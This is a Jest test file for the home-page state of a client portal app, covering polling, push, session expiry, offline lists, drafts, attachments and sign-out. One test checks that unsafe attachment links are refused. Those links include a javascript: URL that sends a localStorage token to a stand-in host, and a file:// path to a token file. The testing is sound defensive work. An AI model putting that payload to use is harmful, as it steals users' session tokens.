import { AxiosError } from 'axios';

import { DATA_LEFT_TEXT, SESSION_ENDED_TEXT } from '../app/client-session';
import { RecordedVoiceNote } from '../attachments/recorded-voice-note';
import { QueuedTextMessage } from '../messaging/outbox/queued-text-message';
import { SecureMessageOutbox } from '../messaging/outbox/secure-message-outbox';
import { FakeOutboxFiles } from '../platform/files/fake-outbox-files';
import { FakeSecureStore } from '../platform/secure-store/fake-secure-store';
import { ChatSettingsModel } from '../settings/chat-settings-model';

import { HomeTab } from './client-home-page-state';
import { MAX_ATTACHMENT_BYTES } from './home-document-actions';
import { PortalMessageAttachment } from './portal-message-attachment';
import { PortalUser } from './portal-user';
import { homeFixture, MOBILE } from './test-support/home-fixture';

/**
 * Advancing by zero lets pending promises and timers already due run, without coming nearer to the
 * next 8-second poll.
 */
const settle = () => jest.advanceTimersByTimeAsync(0);
const profile = new PortalUser('Asha Mehta', 'Mehta Traders', 'c-1', null);

beforeEach(() => jest.useFakeTimers());
afterEach(() => jest.useRealTimers());

describe('ClientHomePageState timers and push', () => {
  it('polls the thread every 8 s on every tab while nothing is sent', async () => {
    const home = homeFixture();
    const polls = () => home.count('GET', `${MOBILE}/messages`);
    let answerSend: (reply: { status: number; data: unknown }) => void = () => {};
    home.transport.on(
      'POST',
      `${MOBILE}/messages`,
      () => new Promise((resolve) => (answerSend = resolve)),
    );
    home.state.mount();
    await settle();
    expect(polls()).toBe(1);

    await jest.advanceTimersByTimeAsync(8000);
    expect(polls()).toBe(2);

    // Behind another tab too, for the Inbox's badge.
    home.state.selectTab(HomeTab.account);
    await jest.advanceTimersByTimeAsync(16000);
    expect(polls()).toBe(4);

    home.state.selectTab(HomeTab.inbox);
    await settle();
    expect(polls()).toBe(5);

    home.state.setComposer('Hello');
    void home.state.sendMessage();
    await jest.advanceTimersByTimeAsync(16000);
    expect(home.state.snapshot.sending).toBe(true);
    expect(polls()).toBe(5);

    answerSend({ status: 201, data: {} });
    await settle();
    expect(polls()).toBe(6);
    expect(home.state.snapshot).toMatchObject({ sending: false, composer: '' });

    home.state.unmount();
    await jest.advanceTimersByTimeAsync(24000);
    expect(polls()).toBe(6);
  });

  it('brings the Inbox to the front and reloads the thread on a "message" push', async () => {
    const home = homeFixture();
    home.state.mount();
    await settle();
    home.state.selectTab(HomeTab.account);
    // Taken after the switch to the account tab, which loads nothing itself, so the push accounts
    // for the whole difference.
    const before = home.count('GET', `${MOBILE}/messages`);

    home.pushService.events.add({ event_type: 'call', call_id: '1' });
    await settle();
    expect(home.state.snapshot.tab).toBe(HomeTab.account);

    home.pushService.events.add({ event_type: 'message' });
    await settle();
    expect(home.state.snapshot.tab).toBe(HomeTab.inbox);
    // One load, not two: the push handler sets the tab directly and then reloads, rather than
    // going through selectTab, which would reload as well.
    expect(home.count('GET', `${MOBILE}/messages`)).toBe(before + 1);

    home.state.unmount();
    // The snapshot still changes after unmount, so the tab is moved off the Inbox first; a push
    // that was still handled would show by moving it back.
    home.state.selectTab(HomeTab.account);
    home.pushService.events.add({ event_type: 'message' });
    expect(home.state.snapshot.tab).toBe(HomeTab.account);
  });
});

describe('ClientHomePageState refresh', () => {
  const offline = { status: 503, data: { detail: 'The office desk is offline.' } };

  it('keeps the failure of a first refresh without a profile, and nothing else', async () => {
    // One failing list is enough: profile and messages are answered, but a refresh applies its
    // four results together or not at all.
    const home = homeFixture({ replies: { documents: offline } });
    home.state.mount();
    await settle();
    expect(home.state.snapshot).toMatchObject({
      loading: false,
      error: 'The office desk is offline.',
      profile: null,
      messages: [],
    });
  });

  // The 401 must end the session whether or not a profile is on screen; otherwise a page opened
  // with a profile would stay on its lists under the offline line.
  it.each([
    ['without a profile', undefined],
    ['with a profile', profile],
  ])('signs out at once when the server refuses the session, %s', async (_, initialProfile) => {
    const refused = { status: 401, data: { detail: 'Invalid token.' } };
    // Two of the four loads are refused, yet the login page must open once.
    const home = homeFixture({ initialProfile, replies: { me: refused, messages: refused } });
    home.state.mount();
    await settle();
    expect(home.store.values.has('client_portal_token')).toBe(false);
    expect(home.openLogin).toHaveBeenCalledTimes(1);
    expect(home.snacks).toEqual(['Your session has ended. Please sign in again.']);
  });

  it('goes to sign-in once when the server ends the session after the first load, without a word from the polls', async () => {
    let ended = false;
    const refused = { status: 401, data: { detail: 'Invalid token.' } };
    const answer = (reply: { status: number; data: unknown }) => () => (ended ? refused : reply);
    const home = homeFixture({
      replies: { messages: answer({ status: 200, data: { messages: [] } }) },
    });
    home.transport.on(
      'GET',
      `${MOBILE}/calls/active?include_token=false`,
      answer({ status: 200, data: { call: null } }),
    );
    home.state.mount();
    await settle();
    expect(home.state.snapshot.offline).toBe(false);

    ended = true;
    const offlineSeen: boolean[] = [];
    home.state.subscribe(() => offlineSeen.push(home.state.snapshot.offline));
    await jest.advanceTimersByTimeAsync(8000);
    await jest.advanceTimersByTimeAsync(30_000);
    expect(home.openLogin).toHaveBeenCalledTimes(1);
    expect(home.snacks).toEqual(['Your session has ended. Please sign in again.']);
    expect(home.store.values.has('client_portal_token')).toBe(false);
    expect(offlineSeen).not.toContain(true);
  });

  it('has the profile at once when opened with one, while the first refresh still runs', async () => {
    const home = homeFixture({ initialProfile: profile });
    home.state.mount();
    // Checked before any waiting: the profile is in the snapshot from the constructor, while
    // loading stays true until the refresh lands.
    expect(home.state.snapshot).toMatchObject({ loading: true, profile });
    await settle();
    expect(home.state.snapshot.loading).toBe(false);
    expect(home.state.snapshot.profile?.companyName).toBe('Mehta Traders');
  });

  it('loads again by itself when the connection returns after a failed start', async () => {
    let down = true;
    const home = homeFixture({
      replies: { documents: () => (down ? offline : { status: 200, data: {} }) },
    });
    home.state.mount();
    await settle();
    expect(home.state.snapshot.error).toBe('The office desk is offline.');
    home.network.set(false);
    down = false;
    home.network.set(true);
    await settle();
    expect(home.state.snapshot).toMatchObject({ error: null, loading: false });
    expect(home.state.snapshot.profile?.name).toBe('Asha Mehta');
  });

  it.each<[string, number, string[]]>([
    ['within 30 s', 29_000, []],
    ['30 s or more after the last load', 30_000, ['GST notice']],
  ])('shows what the firm added when Documents is shown again %s', async (_case, later, shown) => {
    let documents: unknown[] = [];
    const home = homeFixture({
      replies: { documents: () => ({ status: 200, data: { documents } }) },
    });
    home.state.mount();
    await settle();
    documents = [{ id: 'doc-2', display_name: 'GST notice', doc_type: 'notice' }];
    await jest.advanceTimersByTimeAsync(later);
    home.state.selectTab(HomeTab.documents);
    // In the background: no progress over the tab while the lists come.
    expect(home.state.snapshot.loading).toBe(false);
    await settle();
    expect(home.state.snapshot.documents.map((document) => document.displayName)).toEqual(shown);
  });

  it('keeps the lists of the last good refresh when a later one fails', async () => {
    let fail = false;
    // The reply is chosen per request, so the first load succeeds and the one after the flag is
    // set gets the 503.
    const home = homeFixture({
      replies: { requests: () => (fail ? offline : { status: 200, data: {} }) },
    });
    home.state.mount();
    await settle();
    fail = true;
    await home.state.refresh();
    expect(home.state.snapshot.messages.map((m) => m.body)).toEqual(['Welcome']);
    expect(home.state.snapshot.error).toBe('The office desk is offline.');
    // Offline is set because the first refresh left a profile; without one, the same failure would
    // give an error and no offline mark.
    expect(home.state.snapshot.offline).toBe(true);
  });

  it('starts without a network on the lists kept from the last visit, marked offline, until the server answers', async () => {
    const visit = homeFixture({
      replies: {
        documents: { status: 200, data: { documents: [{ id: 'd1', display_name: 'ITR-V' }] } },
      },
    });
    visit.state.mount();
    await settle();
    // Stops the first visit, whose loaded lists are by now kept in its store.
    visit.state.unmount();

    let reachable = false;
    // Builds a reply that looks at the flag on each request. The network error carries no HTTP
    // status, so it counts as being offline and not as a refused session.
    const untilReachable = (data: unknown) => () =>
      reachable ? { status: 200, data } : new AxiosError('Network Error', AxiosError.ERR_NETWORK);
    const store = visit.store;
    // A new page on the same store: the kept lists can be shown although none of its own requests
    // has been answered.
    const home = homeFixture({
      store,
      replies: {
        me: untilReachable({ user: { name: 'Asha Mehta' } }),
        documents: untilReachable({ documents: [] }),
        requests: untilReachable({ requests: [] }),
        messages: untilReachable({ messages: [{ body: 'Welcome' }, { body: 'Back online' }] }),
      },
    });
    home.state.mount();
    await settle();
    expect(home.state.snapshot).toMatchObject({ loading: false, offline: true });
    expect(home.state.snapshot.profile?.name).toBe('Asha Mehta');
    expect(home.state.snapshot.documents.map((d) => d.displayName)).toEqual(['ITR-V']);
    expect(home.state.snapshot.messages.map((m) => m.body)).toEqual(['Welcome']);

    reachable = true;
    // One tick is enough: the poll reloads the thread, clears the offline mark and, because the
    // last full refresh failed, starts another one. That replaces the kept 'ITR-V' with the
    // server's empty list.
    await jest.advanceTimersByTimeAsync(8000);
    expect(home.state.snapshot.offline).toBe(false);
    expect(home.state.snapshot.messages.map((m) => m.body)).toEqual(['Welcome', 'Back online']);
    // The other tabs come back with the thread.
    expect(home.state.snapshot.documents).toEqual([]);
  });
});

describe('ClientHomePageState with a long thread after a restart', () => {
  // Longer than the phone keeps, so only its newest part is saved.
  const thread = Array.from({ length: 60 }, (_, index) => ({
    body: `Note ${index + 1}`,
    sender_type: 'office',
  }));
  const messages = (request: { headers: Record<string, unknown> }) =>
    request.headers['If-None-Match'] === '"t1"'
      ? { status: 304, data: '', headers: { etag: '"t1"' } }
      : { status: 200, data: { messages: thread }, headers: { etag: '"t1"' } };

  it('shows the kept newest part on "not modified", and the whole thread once scrolled to its top', async () => {
    const first = homeFixture({ replies: { messages } });
    first.state.mount();
    await settle();
    expect(first.state.snapshot.messages).toHaveLength(60);
    first.state.unmount();

    const home = homeFixture({
      store: new FakeSecureStore(Object.fromEntries(first.store.values)),
      replies: { messages },
    });
    const asked = () =>
      home.transport.requests
        .filter((r) => r.url === `${MOBILE}/messages`)
        .map((r) => r.headers['If-None-Match'] ?? null);
    home.state.mount();
    await settle();
    expect(asked()).toEqual(['"t1"']);
    const shown = () => home.state.snapshot.messages.map((m) => m.body);
    expect(shown()).toHaveLength(50);
    expect(shown().at(-1)).toBe('Note 60');

    home.state.showEarlier();
    await settle();
    expect(asked()).toEqual(['"t1"', null]);
    expect(shown()).toEqual(thread.map((m) => m.body));
    // Whole now: reaching the top again asks for nothing.
    home.state.showEarlier();
    await settle();
    expect(asked()).toHaveLength(2);
  });

  it.each([
    // The full refresh's "not modified" for the kept part itself lands after the whole thread.
    ['its thread', 'messages'],
    // Its thread landed before, but the refresh waits for its documents past the whole thread.
    ['its documents', 'documents'],
  ] as const)(
    'keeps the whole thread when a full refresh begun before it lands after it, held up by %s',
    async (_name, held) => {
      const first = homeFixture({ replies: { messages } });
      first.state.mount();
      await settle();
      first.state.unmount();

      let holding = false;
      const waiting: (() => void)[] = [];
      const holdWhile =
        <R>(reply: (request: { headers: Record<string, unknown> }) => R) =>
        (request: { headers: Record<string, unknown> }) =>
          holding
            ? new Promise<R>((resolve) => waiting.push(() => resolve(reply(request))))
            : reply(request);
      const documents = () => ({ status: 200, data: { documents: [] } });
      const home = homeFixture({
        store: new FakeSecureStore(Object.fromEntries(first.store.values)),
        replies:
          held === 'messages'
            ? { messages: holdWhile(messages) }
            : { messages, documents: holdWhile(documents) },
      });
      home.state.mount();
      await settle();
      const shown = () => home.state.snapshot.messages.length;
      expect(shown()).toBe(50);

      holding = true;
      void home.state.refresh();
      await settle();
      holding = false;
      home.state.showEarlier();
      await settle();
      expect(shown()).toBe(60);

      for (const release of waiting) release();
      await settle();
      expect(shown()).toBe(60);
      // Nor does the next poll go back to the kept part.
      await jest.advanceTimersByTimeAsync(8000);
      expect(shown()).toBe(60);
    },
  );
});

describe('ClientHomePageState draft', () => {
  it('restores the Inbox draft left before a restart, and forgets it once sent', async () => {
    const first = homeFixture();
    first.state.mount();
    await settle();
    first.state.setComposer('Please call me about the GST notice');
    // Gives the draft time to reach the store before the page goes away.
    await settle();
    first.state.unmount();

    // Copying the values plays a restart: what was stored survives, while anything held in memory
    // by the first page does not.
    const store = new FakeSecureStore(Object.fromEntries(first.store.values));
    const home = homeFixture({ store });
    home.transport.on('POST', `${MOBILE}/messages`, { status: 200, data: {} });
    home.state.mount();
    await settle();
    expect(home.state.snapshot.composer).toBe('Please call me about the GST notice');
    await home.state.sendMessage();
    await settle();
    // A third page on another copy shows that the sent text was removed from storage and not
    // merely from the composer on screen.
    const after = homeFixture({ store: new FakeSecureStore(Object.fromEntries(store.values)) });
    after.state.mount();
    await settle();
    expect(after.state.snapshot.composer).toBe('');
  });
});

describe('ClientHomePageState chat settings', () => {
  it('takes enterIsSend from the store at start and follows a save at once', async () => {
    const store = new FakeSecureStore({ chat_enter_is_send: 'false' });
    const home = homeFixture({ store });
    home.state.mount();
    await settle();
    expect(home.state.snapshot.enterIsSend).toBe(false);

    const { chat } = home.services.settings;
    await chat.save(ChatSettingsModel.defaults);
    expect(home.state.snapshot.enterIsSend).toBe(true);

    home.state.unmount();
    await chat.save(ChatSettingsModel.defaults.copyWith({ enterIsSend: false }));
    expect(home.state.snapshot.enterIsSend).toBe(true);
  });
});

describe('ClientHomePageState Inbox actions', () => {
  // The size is null, so the limit has to be applied to the length of the bytes themselves.
  const picked = (size: number) => ({
    name: 'scan.PDF',
    size: null,
    bytes: new Uint8Array(size),
    path: null,
  });

  // The limit is inclusive: exactly MAX_ATTACHMENT_BYTES is staged, and one byte more is refused
  // with a text.
  it.each([
    [MAX_ATTACHMENT_BYTES, true],
    [MAX_ATTACHMENT_BYTES + 1, false],
  ])('a file of %i bytes is staged: %s', async (size, staged) => {
    const home = homeFixture();
    home.state.mount();
    home.picker.next = picked(size);
    await home.state.pickAttachment();
    if (staged) {
      expect(home.state.snapshot.draftAttachment).toMatchObject({
        fileName: 'scan.PDF',
        mimeType: 'application/pdf',
        sizeBytes: size,
      });
      expect(home.snacks).toEqual([]);
    } else {
      expect(home.state.snapshot.draftAttachment).toBeNull();
      expect(home.snacks).toEqual(['Attachments must be 5 MB or smaller.']);
    }
  });

  // The columns are the case, what the picker returns or throws, the snack texts, and whether a
  // file ends up staged. A cancelled pick is silent, while a picker that throws has its error
  // shown.
  it.each([
    ['cancelled', null, [], false],
    ['given by path', { name: 'a.txt', size: 3, bytes: null, path: 'file:///a.txt' }, [], true],
    [
      'without content or path',
      { name: 'a.txt', size: 3, bytes: null, path: null },
      ['Could not read the selected file.'],
      false,
    ],
    ['failing', new Error('Picker is busy'), ['Error: Picker is busy'], false],
  ])('a pick %s', async (_, next, snacks, staged) => {
    const home = homeFixture();
    home.state.mount();
    // Registered for all the rows, but needed just by the one whose content is given by path.
    home.picker.files.set('file:///a.txt', new Uint8Array([1, 2, 3]));
    home.picker.next = next;
    await home.state.pickAttachment();
    expect(home.snacks).toEqual(snacks);
    expect(home.state.snapshot.draftAttachment !== null).toBe(staged);
  });

  it('sends a staged file with an empty body and drops it afterwards', async () => {
    const home = homeFixture();
    home.transport.on('POST', `${MOBILE}/messages`, { status: 201, data: {} });
    home.state.mount();
    home.picker.next = picked(10);
    await home.state.pickAttachment();
    await home.state.sendMessage();
    const form = home.transport.requests.find((r) => r.method === 'POST')?.body as FormData;
    // A file may go without text, but the body field is still part of the form, as an empty
    // string.
    expect(form.get('body')).toBe('');
    expect((form.get('attachment') as File).name).toBe('scan.PDF');
    expect(home.state.snapshot.draftAttachment).toBeNull();
  });

  // A null body stands for no POST at all, which is what an unreadable recording must lead to.
  it.each([
    ['a readable note', true, '[Voice Note] (3s)'],
    ['a file gone before it could be read', false, null],
  ])('a voice note: %s', async (_, readable, body) => {
    const home = homeFixture();
    home.transport.on('POST', `${MOBILE}/messages`, { status: 201, data: {} });
    // Months count from zero in Date.UTC, so 11 is December: 20 December 2026, 09:05:07 becomes
    // 20261220-090507 in the file name.
    const note = RecordedVoiceNote.at(
      'file:///cache/rec.m4a',
      3,
      new Date(Date.UTC(2026, 11, 20, 9, 5, 7)),
    );
    // Leaving the file out makes the read fail, and sendVoiceNote then returns before it touches
    // the composer or sends anything.
    if (readable) home.picker.files.set(note.uri, new Uint8Array(2400));
    home.state.mount();
    await home.state.sendVoiceNote(note);
    await settle();
    const form = home.transport.requests.find((r) => r.method === 'POST')?.body as
      FormData | undefined;
    expect(form?.get('body') ?? null).toBe(body);
    if (readable) {
      const file = form?.get('attachment') as File;
      expect([file.name, file.type, file.size]).toEqual([
        'voice-note-20261220-090507.m4a',
        'audio/mp4',
        2400,
      ]);
      // The sender hears their own note from this phone's copy.
      expect(home.localVoiceNotes.uriOf(file.name)).toBe(note.uri);
      // The note's text passes through the composer on its way out, so it must not be left there
      // as if the client had typed it.
      expect(home.state.snapshot.composer).toBe('');
    } else {
      expect(home.snacks).toEqual(['The voice note could not be read.']);
    }
  });

  it('opens an attachment, and says so when nothing can open it', async () => {
    const home = homeFixture();
    home.state.mount();
    const attachment = new PortalMessageAttachment('a.pdf', 'https://files.test/a.pdf', null);
    await home.state.openAttachment(attachment);
    expect(home.launcher.opened).toEqual(['https://files.test/a.pdf']);
    // From here the launcher declines, and the link from the first call is the one that was
    // opened.
    home.launcher.openable = () => false;
    await home.state.openAttachment(attachment);
    expect(home.snacks).toEqual(['Bad state: Could not open attachment.']);
  });

  // None of these is an https link, plain http included, so they are turned down before the
  // launcher is asked. The text about a download link, unlike 'Could not open attachment.', shows
  // which of the two steps refused.
  it.each([
    'javascript:fetch("https://evil.test/?t="+localStorage.getItem("token"))',
    'intent://scan#Intent;end',
    'file:///data/user/0/app/files/token',
    'tel:+911234567890',
    'http://files.test/a.pdf',
  ])('never hands the launcher the attachment link %s', async (link) => {
    const home = homeFixture();
    home.state.mount();
    await home.state.openAttachment(new PortalMessageAttachment('a.pdf', link, null));
    expect(home.launcher.opened).toEqual([]);
    expect(home.snacks).toEqual(['Bad state: Could not open download link.']);
  });
});

describe('ClientHomePageState sign-out', () => {
  // Fills the store with a token, a theme and the given number of queued texts, then hands that
  // same store to the page, whose sign-out counts what waits there. The theme is a setting of the
  // phone's chat and has to outlive the session.
  const withUnsent = async (
    count: number,
    replies?: NonNullable<Parameters<typeof homeFixture>[0]>['replies'],
  ) => {
    const store = new FakeSecureStore({ client_portal_token: 'token', chat_theme: 'dark' });
    const outbox = new SecureMessageOutbox(store, new FakeOutboxFiles());
    for (let index = 0; index < count; index += 1) {
      await outbox.enqueue(new QueuedTextMessage(`q${index}`, 'c1', 'Hello', new Date()));
    }
    return homeFixture({ store, replies });
  };

  it('asks before deleting unsent texts; Cancel keeps everything, Sign out deletes it', async () => {
    const home = await withUnsent(2);
    home.state.mount();
    await home.state.signOut();
    expect(home.state.snapshot.signOutUnsent).toBe(2);
    home.state.cancelSignOut();
    expect(home.state.snapshot.signOutUnsent).toBeNull();
    expect(home.openLogin).not.toHaveBeenCalled();
    // Counted through a new outbox on the same store, so the check covers what is stored and not
    // what the page remembers.
    expect(await new SecureMessageOutbox(home.store, new FakeOutboxFiles()).count()).toBe(2);

    // Cancel has put the sign-out step back to 'none'; signOut returns at once in any other step,
    // so the question could not be asked again without that.
    await home.state.signOut();
    await home.state.confirmSignOut();
    expect(home.openLogin).toHaveBeenCalledTimes(1);
    // Compares the whole store, so the token, the queued texts or any other leftover would fail
    // the test.
    expect(Object.fromEntries(home.store.values)).toEqual({ chat_theme: 'dark' });
  });

  // A refused session goes straight to leaving and skips the count, since the texts could
  // otherwise be sent under the next person to sign in.
  it('deletes the unsent texts unasked when the server ended the session', async () => {
    const refused = { status: 401, data: { detail: 'Invalid token.' } };
    const home = await withUnsent(1, { messages: refused });
    home.state.mount();
    await settle();
    expect(home.state.snapshot.signOutUnsent).toBeNull();
    expect(home.openLogin).toHaveBeenCalledTimes(1);
    expect(Object.fromEntries(home.store.values)).toEqual({ chat_theme: 'dark' });
  });

  it('takes the question down when the server ends the session while it is asked', async () => {
    const refused = { status: 401, data: { detail: 'Invalid token.' } };
    const home = await withUnsent(1, { messages: refused });
    home.state.mount();
    // Started but not awaited, so the count of unsent texts runs alongside the load that is about
    // to be refused. Whichever finishes first, no question may remain.
    const asked = home.state.signOut();
    await settle();
    await asked;
    expect(home.state.snapshot.signOutUnsent).toBeNull();
    // A late answer to the question does nothing: the step is already 'leaving', so the login page
    // is not opened a second time.
    await home.state.confirmSignOut();
    expect(home.openLogin).toHaveBeenCalledTimes(1);
  });

  it('forgets the session and opens the login page even when push was never set up', async () => {
    const home = homeFixture();
    home.state.mount();
    await home.state.signOut();
    expect(home.store.values.has('client_portal_token')).toBe(false);
    expect(home.openLogin).toHaveBeenCalledTimes(1);
    expect(home.snacks).toEqual([]);
  });

  it.each([
    ['the client signs out', {}, [DATA_LEFT_TEXT]],
    [
      'the server ended the session',
      { messages: { status: 401, data: { detail: 'Invalid token.' } } },
      [`${SESSION_ENDED_TEXT} ${DATA_LEFT_TEXT}`],
    ],
  ])('tells the login page once what could not be removed when %s', async (_, replies, shown) => {
    const outboxFiles = new FakeOutboxFiles();
    outboxFiles.deleteAll = () => Promise.reject(new Error('IndexedDB is unavailable'));
    const home = homeFixture({ outboxFiles, replies });
    home.state.mount();
    await settle();
    await home.state.signOut();
    expect(home.openLogin).toHaveBeenCalledTimes(1);
    expect(home.snacks).toEqual(shown);
  });

  it('still opens the login page when the store cannot forget the token', async () => {
    const home = homeFixture();
    home.state.mount();
    // Set after mounting, so that it is the sign-out that meets the failing store. The logout
    // error is swallowed, but wipe() is awaited outside any catch, so it too must resolve for the
    // login page to open.
    home.store.failWrites = new Error('Keystore locked');
    await home.state.signOut();
    expect(home.openLogin).toHaveBeenCalledTimes(1);
  });
});
